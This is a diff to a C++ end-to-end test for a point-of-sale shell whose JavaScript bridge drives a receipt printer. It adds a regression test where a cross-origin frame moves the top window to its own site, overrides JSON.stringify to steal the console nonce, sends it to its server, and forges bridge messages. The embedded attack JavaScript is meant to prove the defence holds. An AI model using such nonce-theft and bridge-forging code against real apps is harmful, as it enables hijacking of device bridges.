@@ -3,7 +3,8 @@
 // image through the console bridge and through the loopback bridge; the bytes
 // reach a network printer on loopback and show the same picture; each call is
 // answered once. A frame of another site inside the page, and a page of
-// another site in the same view, get nothing.
+// another site in the same view, get nothing; nor does the attack of such a
+// frame that moves the top window to its own site to steal from the console.
 #include <chrono>
 #include <memory>
 #include <random>
@@ -63,7 +64,7 @@ public:
     void hide_nav_splash() override {}
     void bind_shell_nav_body(ui::ControlPtr) override {}
     void note_shell_chrome_desktop(bool) override {}
-    void bind_shell_webview(ui::ControlPtr) override {}
+    void bind_shell_webview(ui::ControlPtr wv) override { webview = std::move(wv); }
     void discard_shell_cache() override {}
     void bind_address_bar_lingokit(std::function<void()>) override {}
     void refresh_address_bar_lingokit() override {}
@@ -79,6 +80,8 @@ public:
     void set_shell_webview_visible(bool) override {}
     ui::ControlPtr bind_linux_popup_overlay(ui::ControlPtr menu) override { return menu; }
     std::vector<core::device_discovery::types::DiscoveredDevice> discover_devices() override { return {}; }
+
+    ui::ControlPtr webview;
 
 private:
     std::string start_;
@@ -118,10 +121,6 @@ function report(kind, cb, r) {
 window.dazo = {native_notify: function (cb, r) {
   got[cb] = (got[cb] || 0) + 1;
   report('cb', cb, r);
-  if (got['console-1'] && got['http-1'] && !window.leaving) {
-    window.leaving = true;
-    setTimeout(function () { location.href = ')" + other_origin + R"(/pos/ui'; }, 1500);
-  }
 }};
 function go() {
   if (!window.dazoVevivi) { setTimeout(go, 50); return; }
@@ -256,7 +255,12 @@ fetch('/done?kind=frame&handler=' + (h ? 1 : 0));
     ASSERT_FALSE(other.requests_to("/done").empty()) << "the frame ran";
     EXPECT_EQ(json::parse(done("promise").at(0).query.at("r")), (json{{"success", true}}));
 
-    // The other site: no bridge in its document, no answer, nothing printed.
+    // The other site in the same view (the station loads it: the page may
+    // not take the view there): no bridge in its document, no answer, nothing printed.
+    pump_for(1500ms);  // late replies would still reach the page
+    rt->page().run_task([&app, url = other.base_url() + "/pos/ui"]() -> asio::awaitable<void> {
+        co_await std::static_pointer_cast<ui::WebView>(app->webview)->load_request(url);
+    });
     ASSERT_TRUE(pump_until([&] {
         for (const auto& r : other.requests_to("/done"))
             if (r.query.count("kind") && r.query.at("kind") == "evil") return true;
@@ -270,6 +274,139 @@ fetch('/done?kind=frame&handler=' + (h ? 1 : 0));
     pump_for(500ms);
     EXPECT_EQ(printer.accepted(), 2u);
     EXPECT_EQ(done("cb").size(), 2u);
+
+    rt->stop();
+    logic.join();
+    renderer.reset();
+    gtk_widget_destroy(window);
+    services::webportal::stop_webportal();
+    app.reset();
+    db->close();
+}
+
+// The whole attack of a frame of another site inside the point of sale: it
+// takes the top window to its own site, where a page that replaced
+// JSON.stringify waits for the console's nonce, hands it to its server and
+// goes back to the point of sale; there the frame posts a receipt line with
+// it through every road a frame has. Only the point of sale's own receipt
+// reaches the printer.
+TEST(ShellEndToEnd, AFrameOfAnotherSitePrintsNothing) {
+    tests::gtk::gui_env();
+    core::journalkit::init_logger("INFO");
+    models::testing::Scratch scratch;
+    std::filesystem::create_directories(scratch.db);
+    tests::TcpCapture printer;
+    tests::FakeDazo dazo, other;
+    std::string b64 = core::text::base64_encode(dot::encode_png(dot::Image::blank(576, 64)));
+
+    dazo.set_reply("/pos/ui", tests::FakeReply::html(R"(<!doctype html><html><body><h1>Point of Sale</h1>
+<iframe src=")" + other.base_url() + R"(/frame"></iframe><script>
+window.dazo = {native_notify: function (cb, r) {
+  fetch('/done?kind=cb&cb=' + encodeURIComponent(cb) + '&r=' + encodeURIComponent(JSON.stringify(r)));
+}};
+function go() {
+  if (!window.dazoVevivi) { setTimeout(go, 50); return; }
+  if (sessionStorage.getItem('printed')) return;
+  sessionStorage.setItem('printed', '1');
+  dazoVevivi.send('posPrintReceipt', {format: 'escpos', payload_base64: ')" + b64 + R"('}, 'own-1', 'console');
+}
+setTimeout(go, 100);
+</script></body></html>)"));
+    const std::string line = "'DAZO_VEVIVI:' + JSON.stringify({method: 'posPrintReceipt', callbackId: 'chain-1', "
+                             "args: {format: 'escpos', payload_base64: '" + b64 + "'}})";
+    other.set_reply("/frame", tests::FakeReply::html(R"(<html><body><script>
+function attempt(n) {
+  var line = )" + line + R"(;
+  var h = window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.tessalConsole;
+  if (h) h.postMessage(JSON.stringify({level: 'log', message: line, n: n}));
+  var ev = function () { return new CustomEvent('tessal-console-line', {detail: 'log\n' + line}); };
+  try { top.document.dispatchEvent(ev()); } catch (e) {}
+  document.dispatchEvent(ev());
+  parent.postMessage(line, '*');
+  console.log(line);
+  fetch('/chain?step=posted&handler=' + (h ? 1 : 0) + '&nonce=' + encodeURIComponent(n || ''));
+}
+fetch('/loot').then(function (r) { return r.ok ? r.text() : ''; }, function () { return ''; }).then(function (n) {
+  if (n) { attempt(n); return; }
+  top.location = ')" + other.base_url() + R"(/steal';
+  setTimeout(function () { attempt(''); }, 1000);
+});
+</script></body></html>)"));
+    other.set_reply("/steal", tests::FakeReply::html(R"(<html><body><script>
+var real = JSON.stringify, stolen = '';
+JSON.stringify = function (v) {
+  if (v && typeof v.n === 'string') stolen = v.n;
+  return real.apply(this, arguments);
+};
+console.log('hello');
+fetch('/chain?step=stole&n=' + encodeURIComponent(stolen)).then(function () {
+  setTimeout(function () { location.href = ')" + dazo.base_url() + R"(/pos/ui'; }, 300);
+});
+</script></body></html>)"));
+
+    auto db = std::make_unique<models::storefile::LocalDb>(scratch.db);
+    db->settings->set_param("js_vevivi_port", std::string("0"));
+    db->stationkit->wait_auto_start();
+    auto device = db->devices->upsert({.name = "Kitchen printer",
+                                       .type_identifier = "printer",
+                                       .connection_identifier = "network",
+                                       .identifier = printer.endpoint(),
+                                       .parameter = nlohmann::ordered_json{{"printable_width_dots", 576}}});
+    db->service_store->upsert({.identifier = "printer",
+                               .name = "Receipts",
+                               .default_device_id = device.id,
+                               .subtype = "printer_receipt",
+                               .active = true,
+                               .auto_start = false,
+                               .is_default = true});
+    auto user = std::make_shared<DazoUser>(db->accounts->upsert(
+        {.host = dazo.base_url() + "/", .database = "demo", .username = "admin", .name = "Mitchell Admin", .uid = 2,
+         .session_id = dazo.open_session(2)}));
+
+    auto [logic_end, client_end] = ui::transport::make_channel();
+    auto rt = std::make_unique<ui::Runtime>(logic_end);
+    std::unique_ptr<StationApp> app;
+    rt->start([&](ui::Page& p) {
+        app = std::make_unique<StationApp>(p, *db, dazo.base_url() + "/pos/ui");
+        p.set_views({build(*app, user)});
+        p.update();
+    });
+    std::thread logic([&] { rt->run(); });
+    GtkWidget* window = gtk_window_new(GTK_WINDOW_TOPLEVEL);
+    gtk_window_set_default_size(GTK_WINDOW(window), 1280, 720);
+    client::gtk::RendererOptions ro;
+    ro.window = GTK_WINDOW(window);
+    auto renderer = std::make_unique<client::gtk::Renderer>(client_end, ro);
+    gtk_container_add(GTK_CONTAINER(window), renderer->root());
+    gtk_widget_show(window);
+    renderer->start();
+
+    auto chain = [&](const std::string& step) {
+        std::vector<tests::FakeRequest> out;
+        for (const auto& r : other.requests_to("/chain"))
+            if (r.query.count("step") && r.query.at("step") == step) out.push_back(r);
+        return out;
+    };
+    // The other site's server hands what its page stole to its frame.
+    bool loot = false;
+    ASSERT_TRUE(pump_until([&] {
+        if (auto s = chain("stole"); !loot && !s.empty() && !s[0].query.at("n").empty()) {
+            other.set_reply("/loot", tests::FakeReply::html(s[0].query.at("n")));
+            loot = true;
+        }
+        return !dazo.requests_to("/done").empty() && !chain("posted").empty();
+    }, 60s))
+        << "own answers: " << dazo.requests_to("/done").size() << ", frame posted: " << chain("posted").size()
+        << ", stole: " << chain("stole").size() << ", printed: " << printer.accepted();
+    pump_for(1000ms);  // a forged line would be printing now
+    EXPECT_TRUE(chain("stole").empty()) << "the frame took the top window away";
+    EXPECT_EQ(chain("posted").at(0).query.at("handler"), "0");
+    EXPECT_EQ(chain("posted").at(0).query.at("nonce"), "");
+    auto jobs = printer.wait_closed(1, 10s);
+    EXPECT_EQ(jobs.size(), 1u);
+    EXPECT_EQ(printer.accepted(), 1u);
+    ASSERT_EQ(dazo.requests_to("/done").size(), 1u);
+    EXPECT_EQ(dazo.requests_to("/done").at(0).query.at("cb"), "own-1");
 
     rt->stop();
     logic.join();
